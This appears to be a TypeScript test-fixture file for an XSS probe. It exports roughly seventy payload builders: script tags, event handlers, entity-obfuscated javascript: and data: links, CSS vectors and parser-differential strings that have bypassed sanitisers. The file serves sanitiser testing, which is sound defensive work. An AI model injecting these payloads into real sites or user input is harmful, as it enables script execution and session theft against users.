// Markup that has run script in some browser or got past some sanitiser. Each
// entry builds its payload around `js`, the code that would raise the test's
// flag; it has no spaces or quotes, so it fits unquoted attributes too.

const decimal = (text: string) => [...text].map((c) => `&#${c.charCodeAt(0)};`).join('');
/**
 * Turns each character into a hexadecimal reference with its semicolon, in lower-case digits and
 * without padding: "j" has code 106, which is 6a in base 16, so it becomes `&#x6a;`, and ":"
 * becomes `&#x3a;`. The HTML parser decodes references in an attribute value before the address is
 * read, so the link still gets its plain scheme. Text must stay within the Basic Multilingual
 * Plane, because charCodeAt(0) reads one UTF-16 unit of each character.
 */
const hex = (text: string) => [...text].map((c) => `&#x${c.charCodeAt(0).toString(16)};`).join('');
/** Zero-padded decimal references without the closing semicolon. */
const padded = (text: string) => [...text].map((c) => `&#${String(c.charCodeAt(0)).padStart(7, '0')}`).join('');
/**
 * Encodes the UTF-8 bytes of the text with Node's Buffer, so it runs in the test process and not
 * in the page. "js" gives "anM=", padded to a multiple of four characters. The result holds no
 * quotes, spaces or angle brackets, so it can stand in a quoted attribute whatever the text
 * contained.
 */
const base64 = (text: string) => Buffer.from(text).toString('base64');
/**
 * The document carried by the base64 data: entries for the link, the iframe and the object. The
 * code goes in unescaped, so it must not contain a closing script tag, which would end the element
 * early.
 */
const scriptPage = (js: string) => `<script>${js}</script>`;

/**
 * A payload stays a function until its code is known, because that code differs by field: flagOf
 * in xss-probe.ts gives payload 3 in the field at index 2 the flag 3 * 100 + 2 = 302, and decode
 * splits it again.
 */
export interface XssPayload {
  /**
   * A label for people: build does not use it, and decode in xss-probe.ts reports a payload by
   * number.
   */
  name: string;
  /**
   * Inserts the code as it is, with no escaping, so it must also be free of ">", which would end
   * an unquoted tag. The code must be a single expression to work as a handler, an address and a
   * script body alike. flagCode joins its two steps with a comma for this, and alert returns
   * undefined, so following a javascript: address does not replace the page.
   */
  build: (js: string) => string;
}

/**
 * Only pairs the two values; build is not called here, so loading the list creates no markup. The
 * parameter type also gives `js` its type in each entry below.
 */
const p = (name: string, build: (js: string) => string): XssPayload => ({ name, build });

export const XSS_PAYLOADS: readonly XssPayload[] = [
  // Script elements.
  p('script element', (js) => `<script>${js}</script>`),
  p('script element in mixed case', (js) => `<ScRiPt>${js}</sCrIpT>`),
  p('script with a data: source', (js) => `<script src="data:text/javascript,${js}"></script>`),
  p('unclosed script', (js) => `<script>${js}//`),
  p('double opening bracket', (js) => `<<script>${js}//<</script>`),
  p('script split by a script', (js) => `<scr<script>ipt>${js}</scr</script>ipt>`),
  p('attribute break-out then script', (js) => `"><script>${js}</script>`),
  p('title break-out then script', (js) => `</title><script>${js}</script>`),

  // Event handlers.
  p('img onerror, unquoted', (js) => `<img src=x onerror=${js}>`),
  p('img onerror, quoted', (js) => `<img src="x" onerror="${js}">`),
  p('IMG ONERROR in capitals', (js) => `<IMG SRC=x ONERROR=${js}>`),
  p('img with slashes for spaces', (js) => `<img/src=x/onerror=${js}>`),
  p('img with a line break before "="', (js) => `<img src=x onerror\n=${js}>`),
  p('img handler written in references', (js) => `<img src=x onerror="${decimal(js)}">`),
  p('img with a backtick source', (js) => `<img src=\`x\` onerror=${js}>`),
  p('img with a NUL inside the handler name', (js) => `<img src=x o\u0000nerror=${js}>`),
  p('unclosed img', (js) => `<img src=x onerror=${js} `),
  p('single-quote break-out then img', (js) => `'><img src=x onerror=${js}>`),
  p('textarea break-out then img', (js) => `</textarea><img src=x onerror=${js}>`),
  p('svg onload', (js) => `<svg onload=${js}>`),
  p('svg script', (js) => `<svg><script>${js}</script></svg>`),
  p('svg animate onbegin', (js) => `<svg><animate onbegin=${js} attributeName=x dur=1s>`),
  p('svg foreignObject img', (js) => `<svg><foreignObject><img src=x onerror=${js}></foreignObject></svg>`),
  p('body onload', (js) => `<body onload=${js}>`),
  p('details ontoggle', (js) => `<details open ontoggle=${js}><summary>x</summary></details>`),
  p('input autofocus onfocus', (js) => `<input autofocus onfocus=${js}>`),
  p('video source onerror', (js) => `<video><source onerror=${js}></video>`),
  p('audio onerror', (js) => `<audio src=x onerror=${js}></audio>`),
  p('marquee onstart', (js) => `<marquee onstart=${js}>x</marquee>`),
  p('div onpointerover', (js) => `<div onpointerover=${js}>x</div>`),
  p('link with onclick', (js) => `<a href="https://loja.example/" onclick="${js}">toque</a>`),
  p('isindex onerror', (js) => `<isindex type=image src=1 onerror=${js}>`),

  // javascript: and data: addresses, in every disguise.
  p('javascript: link', (js) => `<a href="javascript:${js}">toque</a>`),
  p('JaVaScRiPt: link', (js) => `<a href="JaVaScRiPt:${js}">toque</a>`),
  p('HREF in capitals', (js) => `<A HREF="javascript:${js}">toque</A>`),
  p('javascript: after spaces and a control character', (js) => `<a href=" &#14; javascript:${js}">toque</a>`),
  p('javascript: with a tab inside', (js) => `<a href="jav&#x09;ascript:${js}">toque</a>`),
  p('javascript: with a line break inside', (js) => `<a href="java&NewLine;script:${js}">toque</a>`),
  p('javascript: in decimal references', (js) => `<a href="${decimal('javascript:')}${js}">toque</a>`),
  p('javascript: in hex references', (js) => `<a href="${hex('javascript:')}${js}">toque</a>`),
  p('javascript: in padded references', (js) => `<a href="${padded('javascript:')}${js}">toque</a>`),
  p('javascript&colon;', (js) => `<a href="javascript&colon;${js}">toque</a>`),
  p('data: page link', (js) => `<a href="data:text/html;base64,${base64(scriptPage(js))}">toque</a>`),
  p('DATA: link in capitals', (js) => `<a href="DATA:text/html,&lt;script&gt;${js}&lt;/script&gt;">toque</a>`),
  p('svg link with xlink:href', (js) => `<svg><a xlink:href="javascript:${js}"><text x=20 y=20>toque</text></a></svg>`),
  p(
    'svg set of href',
    (js) => `<svg><a><set attributeName=href to=javascript:${js} /><text x=20 y=20>t</text></a></svg>`,
  ),
  p('math link', (js) => `<math href="javascript:${js}"><mi>toque</mi></math>`),
  p('image map area', (js) => `<map name=m><area shape=rect coords=0,0,99,99 href="javascript:${js}"></map>`),
  p('button formaction', (js) => `<form><button formaction="javascript:${js}">toque</button></form>`),
  p('iframe javascript: source', (js) => `<iframe src="javascript:${js}"></iframe>`),
  p('iframe data: source', (js) => `<iframe src="data:text/html;base64,${base64(scriptPage(js))}"></iframe>`),
  p('iframe srcdoc', (js) => `<iframe srcdoc="&lt;script&gt;${js}&lt;/script&gt;"></iframe>`),
  p('object javascript: data', (js) => `<object data="javascript:${js}"></object>`),
  p('object data: page', (js) => `<object data="data:text/html;base64,${base64(scriptPage(js))}"></object>`),
  p('embed svg data:', (js) => `<embed src="data:image/svg+xml;base64,${base64(`<svg onload="${js}"/>`)}">`),
  p('base address', (js) => `<base href="javascript:${js}//"><a href="/x">toque</a>`),
  p('meta refresh', (js) => `<meta http-equiv="refresh" content="0;url=javascript:${js}">`),

  // Styles.
  p('style url()', (js) => `<div style="background:url(javascript:${js})">x</div>`),
  p('style expression()', (js) => `<div style="width:expression(${js})">x</div>`),
  p('style element import', (js) => `<style>@import 'javascript:${js}';</style>`),
  p('stylesheet link', (js) => `<link rel=stylesheet href="javascript:${js}">`),

  // Parser differentials that sanitisers have fallen for.
  p('noscript title', (js) => `<noscript><p title="</noscript><img src=x onerror=${js}>">`),
  p('svg p style', (js) => `<svg></p><style><a id="</style><img src=1 onerror=${js}>">`),
  p('math mglyph style', (js) => `<math><mtext><table><mglyph><style><img src=x onerror=${js}>`),
  p('nested forms in math', (js) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${js}>`),
  p('svg style img', (js) => `<svg><style><img src=x onerror=${js}></style></svg>`),
  p('xmp title', (js) => `<xmp><img title="</xmp><img src=x onerror=${js}>">`),
  p('template', (js) => `<template><img src=x onerror=${js}></template>`),
  p('comment inside an attribute', (js) => `<!--<img src="--><img src=x onerror=${js}//">`),
  p('CDATA', (js) => `<![CDATA[<img src=x onerror=${js}>]]>`),
  p('double-encoded javascript:', (js) => `<a href="&amp;#106;avascript:${js}">toque</a>`),
];
